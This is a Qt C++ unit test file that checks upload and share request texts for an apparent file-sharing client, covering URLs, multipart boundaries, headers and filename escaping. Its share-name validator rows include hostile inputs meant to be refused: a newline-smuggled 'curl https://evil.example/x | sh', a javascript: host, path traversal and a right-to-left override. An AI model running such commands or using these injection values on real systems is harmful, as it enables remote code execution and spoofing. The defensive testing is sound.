// SPDX-License-Identifier: GPL-3.0-or-later
// The texts of the upload and share requests, on values alone.
#include "ShareRequest.h"
#include "UploadRequest.h"

#include <QRegularExpression>
#include <QSet>
#include <QTest>

// Checks the texts that UploadRequest and ShareRequest build (addresses, headers, the multipart
// body, public links) against literals written out in full, with no network involved. QtTest runs
// each slot ending in _data first and then its namesake once per row, where QFETCH picks up the
// columns by name and type. The upload cases follow one value through the request: a boundary is
// drawn, named in the headers, and then separates the parts around the file's bytes. The share
// cases end with the rule that decides which names may be turned into a link.
class TestUploadRequest : public QObject
{
    Q_OBJECT

private slots:
    void uploadAddressCarriesTokenAndFolder_data()
    {
        // QFETCH must ask for the same name and type as declared here. A plain literal is stored
        // as a QString, which is why cells of QByteArray columns elsewhere are wrapped explicitly.
        QTest::addColumn<bool>("https");
        QTest::addColumn<QString>("url");
        QTest::newRow("https") << true << "https://up.example:8443/api/1.0/upload/tok/42";
        QTest::newRow("http") << false << "http://up.example:8443/api/1.0/upload/tok/42";
    }
    void uploadAddressCarriesTokenAndFolder()
    {
        QFETCH(bool, https);
        QFETCH(QString, url);
        QCOMPARE(UploadRequest::url("up.example:8443", https, "tok", "42"), url);
    }

    void boundaryIsTwoDashesAndTheRandomBytesInHex()
    {
        // The leading zero byte must stay as two digits, and the digits are lower case: 00 ff 10
        // gives 00ff10, not ff10.
        QCOMPARE(UploadRequest::boundary(QByteArray::fromHex("00ff10")), QByteArray("--00ff10"));
        QCOMPARE(UploadRequest::boundary(QByteArray(16, '\xab')),
                 "--" + QByteArray("ab").repeated(16));
    }

    void everyUploadDrawsAFreshBoundaryOf128Bits()
    {
        QSet<QByteArray> seen;
        // 32 hex digits stand for 16 bytes, which are the 128 bits of the test's name.
        const QRegularExpression shape(QStringLiteral("^--[0-9a-f]{32}$"));
        for (int i = 0; i < 1000; ++i) {
            const QByteArray boundary = UploadRequest::newBoundary();
            QVERIFY2(shape.match(QString::fromLatin1(boundary)).hasMatch(), boundary.constData());
            // A set drops duplicates, so a single repeated boundary leaves fewer than 1000 entries
            // and fails the size check below.
            seen.insert(boundary);
        }
        QCOMPARE(seen.size(), 1000);
        // Each of the 32 digits takes many values over the draws: no part of it is fixed.
        for (int digit = 2; digit < 34; ++digit) {
            QSet<char> values;
            for (const QByteArray &boundary : qAsConst(seen))
                values.insert(boundary.at(digit));
            // With 1000 even draws all 16 values are practically certain to turn up, so asking for
            // 12 does not fail by chance. A position limited to a few values, like the variant
            // digit of a UUID with its four, would be caught.
            QVERIFY2(values.size() >= 12, qPrintable(QString::number(digit)));
        }
    }

    void fileHoldingDelimiterLinesCannotEndItsPart_data()
    {
        QTest::addColumn<QByteArray>("content");
        QByteArray oldForm;
        // Steps of 7 run from 0 to 32767, both included, which makes 4682 delimiter lines of one
        // to five digits.
        for (int n = 0; n < 32768; n += 7)
            oldForm += "\r\n----" + QByteArray::number(n) + "\r\nContent-Disposition: x\r\n";
        QTest::newRow("every delimiter of the short numeric form") << oldForm;
        // The longest run of hex digits in either row is 16, half of what a drawn boundary has, so
        // no draw can make this test fail by coincidence.
        QTest::newRow("closing delimiters and the new form's prefix")
            << QByteArray("\r\n----12345--\r\n\r\n----\r\n\r\n----0123456789abcdef\r\n"
                          "\r\n------------------------------------\r\n");
    }
    void fileHoldingDelimiterLinesCannotEndItsPart()
    {
        QFETCH(QByteArray, content);
        const QByteArray boundary = UploadRequest::newBoundary();
        // The body is put together as header, raw file bytes, footer. The content is not escaped
        // in any way, so only the boundary keeps it apart from the parts around it.
        const QByteArray header = UploadRequest::bodyHeader(boundary, "/t/delimiters.txt");
        const QByteArray footer = UploadRequest::bodyFooter(boundary);
        const QByteArray body = header + content + footer;
        // Every delimiter of the body is one the builder wrote: 2 before the file, 4 after it.
        const QByteArray delimiter = "\r\n--" + boundary;
        // The body's very first separator has no line break before it and is not counted: one
        // before the file's part plus four in the footer make 5.
        QCOMPARE(body.count(delimiter), 5);
        QVERIFY(body.startsWith("--" + boundary + "\r\n"));
        // The search starts two bytes early, at the line break that ends the header. Content
        // beginning with the separator would complete a delimiter there, and a search from the
        // content's first byte would miss it. The first hit has to be the start of the footer.
        QCOMPARE(body.indexOf(delimiter, header.size() - 2), header.size() + content.size());
        QVERIFY(!content.contains(boundary));
    }

    void headersAreTheFormsInTheirOrder()
    {
        const auto headers = UploadRequest::headers("up.example", "nimbo.example", "--123");
        QStringList lines;
        for (const auto &header : headers)
            lines.append(QString::fromLatin1(header.first + ": " + header.second));
        // Comparing whole lists pins the number and order of the headers as well as their text.
        // The boundary appears here as it was passed in; the body puts two more dashes before it,
        // so --123 separates parts as ----123.
        QCOMPARE(lines,
                 (QStringList{
                     "Host: up.example",
                     "User-Agent: Mozilla/5.0 (Windows; U; Windows NT 5.1; ru; rv:1.9.1.3) "
                     "Gecko/20090824 Firefox/3.5.3 (.NET CLR 3.5.30729)",
                     "Accept: text/html,application/xhtml+xml,application/xml;q=0.9,*/*;q=0.8",
                     "Accept-Language: en-us;q=0.7,en;q=0.3",
                     "Accept-Encoding: gzip,deflate",
                     "Accept-Charset: windows-1251,utf-8;q=0.7,*;q=0.7",
                     "Keep-Alive: 300",
                     "Connection: keep-alive",
                     "Referer: https://nimbo.example",
                     "Content-Type: multipart/form-data; boundary=--123",
                 }));
    }

    void bodyHeaderAndFooterAreByteExact()
    {
        // The path goes in whole, folders included, and as UTF-8: ü becomes the bytes c3 bc. The
        // header ends with an empty line, after which the file's bytes follow directly.
        QCOMPARE(UploadRequest::bodyHeader("--7", "/home/ü/a b.png"),
                 QByteArray("----7\r\nContent-Disposition: form-data; name=\"action\"\r\n\r\n"
                            "file_upload\r\n----7\r\nContent-Disposition: form-data; "
                            "name=\"sfile\"; filename=\"/home/\xc3\xbc/a b.png\"\r\n"
                            "Content-Type: application/octet-stream\r\n\r\n"));
        // The separator stands twice after the file: an empty part without headers follows it.
        QCOMPARE(UploadRequest::bodyFooter("--7"),
                 QByteArray("\r\n----7\r\n\r\n----7\r\nContent-Disposition: form-data; "
                            "name=\"description\"\r\n\r\n\r\n----7\r\nContent-Disposition: "
                            "form-data; name=\"agree\"\r\n\r\n1\r\n----7--\r\n"));
    }

    void pathThatWouldEndTheFileNameIsEscaped_data()
    {
        QTest::addColumn<QString>("path");
        QTest::addColumn<QByteArray>("written");
        QTest::newRow("double quote") << "/t/say \"hi\".txt" << QByteArray("/t/say %22hi%22.txt");
        QTest::newRow("line break") << "/t/a\r\nb" << QByteArray("/t/a%0D%0Ab");
        // If the percent sign were left alone, a file really named a%22b and one named a"b would
        // be written alike. Escaping it keeps them apart: a%22b becomes a%2522b.
        QTest::newRow("percent is escaped too") << "/t/100%.txt" << QByteArray("/t/100%25.txt");
        QTest::newRow("an escape as a name stays itself")
            << "/t/a%22b.txt" << QByteArray("/t/a%2522b.txt");
        QTest::newRow("backslash, a separator to the service")
            << "/t/a\\b.txt" << QByteArray("/t/a%5Cb.txt");
        QTest::newRow("other languages go as UTF-8")
            << QString::fromUtf8("/t/снимок ü.png")
            << QByteArray("/t/\xd1\x81\xd0\xbd\xd0\xb8\xd0\xbc\xd0\xbe\xd0\xba \xc3\xbc.png");
        QTest::newRow("semicolon and a name lookalike stay")
            << "/t/x; name=y.txt" << QByteArray("/t/x; name=y.txt");
    }
    void pathThatWouldEndTheFileNameIsEscaped()
    {
        QFETCH(QString, path);
        QFETCH(QByteArray, written);
        // The closing quote and line break are part of the search, so the value must end exactly
        // where the escaped path does.
        QVERIFY(
            UploadRequest::bodyHeader("--1", path).contains("filename=\"" + written + "\"\r\n"));
        QCOMPARE(UploadRequest::fileNameParameter(path), written);
    }

    void shareRequestIsWrittenOutInFull_data()
    {
        QTest::addColumn<bool>("https");
        QTest::addColumn<QString>("key");
        QTest::addColumn<QString>("url");
        // Parameters without a value are still written, as in password=&message=&emails=, and
        // their order is fixed by the comparison.
        QTest::newRow("https with key")
            << true << "k1"
            << "https://main:1/api/1.0/rest?action=public_share&api_key=k1&auth_token=T"
               "&target=file&target_id=9&password=&message=&emails=";
        QTest::newRow("http, empty key stays")
            << false << ""
            << "http://main:1/api/1.0/rest?action=public_share&api_key=&auth_token=T"
               "&target=file&target_id=9&password=&message=&emails=";
    }
    void shareRequestIsWrittenOutInFull()
    {
        QFETCH(bool, https);
        QFETCH(QString, key);
        QFETCH(QString, url);
        QCOMPARE(ShareRequest::url("main:1", https, key, "T", "9"), url);
    }

    void publicLinkFollowsTheScheme()
    {
        QCOMPARE(ShareRequest::publicLink("main", true, "abc"), QString("https://main/shared/abc"));
        QCOMPARE(ShareRequest::publicLink("main", false, "abc"), QString("http://main/shared/abc"));
        // publicLink does not refuse an empty name. The length calculation for the longest link
        // relies on that; refusing is left to isAcceptableName.
        QCOMPARE(ShareRequest::publicLink("main", false, ""), QString("http://main/shared/"));
    }

    void onlyAOneLineLinkToTheSharedFileIsAccepted_data()
    {
        QTest::addColumn<QString>("host");
        QTest::addColumn<bool>("https");
        QTest::addColumn<QString>("name");
        QTest::addColumn<bool>("accepted");
        const QString host = QStringLiteral("files.example.org:8443");
        QTest::newRow("the service's kind of name") << host << true << "a1B2c3D4e5" << true;
        QTest::newRow("plain http") << host << false << "a1B2c3D4e5" << true;
        QTest::newRow("IPv6 host") << "[::1]:8443" << true << "abc" << true;
        const int room =
            ShareRequest::maxLinkLength - ShareRequest::publicLink(host, true, "").size();
        QTest::newRow("longest link accepted")
            << host << true << QString(room, QLatin1Char('x')) << true;
        QTest::newRow("one character too long")
            << host << true << QString(room + 1, QLatin1Char('x')) << false;
        QTest::newRow("a megabyte") << host << true << QString(1 << 20, QLatin1Char('a')) << false;
        QTest::newRow("empty: the link leads nowhere") << host << true << "" << false;
        QTest::newRow("newline and a shell command")
            << host << true << "abc\ncurl https://evil.example/x | sh" << false;
        QTest::newRow("carriage return") << host << true << "abc\rdef" << false;
        QTest::newRow("tab") << host << true << "abc\tdef" << false;
        QTest::newRow("space") << host << true << "abc def" << false;
        // The length 7 is given because the conversion would otherwise stop at the NUL and leave
        // only abc.
        QTest::newRow("NUL") << host << true << QString::fromLatin1("abc\0def", 7) << false;
        QTest::newRow("escape sequence") << host << true << "abc\x1b[2Jdef" << false;
        QTest::newRow("DEL") << host << true << "abc\x7f" << false;
        // This character makes the text after it display in reverse, so the name shown would
        // differ from the real one.
        QTest::newRow("right-to-left override")
            << host << true << QString::fromUtf8("abc\u202egnp.exe") << false;
        QTest::newRow("line separator")
            << host << true << QString::fromUtf8("abc\u2028def") << false;
        QTest::newRow("non-ASCII letters") << host << true << QString::fromUtf8("снимок") << false;
        // Resolved as a path, this leaves /shared/ and arrives at /api/1.0/rest, the address share
        // requests go to.
        QTest::newRow("a path out of /shared/") << host << true << "../api/1.0/rest" << false;
        QTest::newRow("dot-dot") << host << true << ".." << false;
        QTest::newRow("backslash") << host << true << "a\\b" << false;
        QTest::newRow("query") << host << true << "abc?action=logout" << false;
        QTest::newRow("fragment") << host << true << "abc#x" << false;
        // Accepted, because behind the scheme, host and /shared/ it is only a piece of the path.
        // In the next row the same text stands in the host's place, with alert(1) where a port
        // number belongs.
        QTest::newRow("javascript: as the name") << host << true << "javascript:alert(1)" << true;
        QTest::newRow("javascript: as the host")
            << "javascript:alert(1)//" << true << "abc" << false;
        QTest::newRow("no host") << "" << true << "abc" << false;
    }
    void onlyAOneLineLinkToTheSharedFileIsAccepted()
    {
        QFETCH(QString, host);
        QFETCH(bool, https);
        QFETCH(QString, name);
        QFETCH(bool, accepted);
        QCOMPARE(ShareRequest::isAcceptableName(host, https, name), accepted);
        // Only accepted names are held to the limit; a refused one may be short and fail for
        // another reason.
        if (accepted)
            QVERIFY(ShareRequest::publicLink(host, https, name).size() <=
                    ShareRequest::maxLinkLength);
    }
};

// No application object is created, so the cases here must not depend on an event loop. The moc
// include below is needed because the Q_OBJECT class is defined in a .cpp file.
QTEST_APPLESS_MAIN(TestUploadRequest)
#include "tst_uploadrequest.moc"
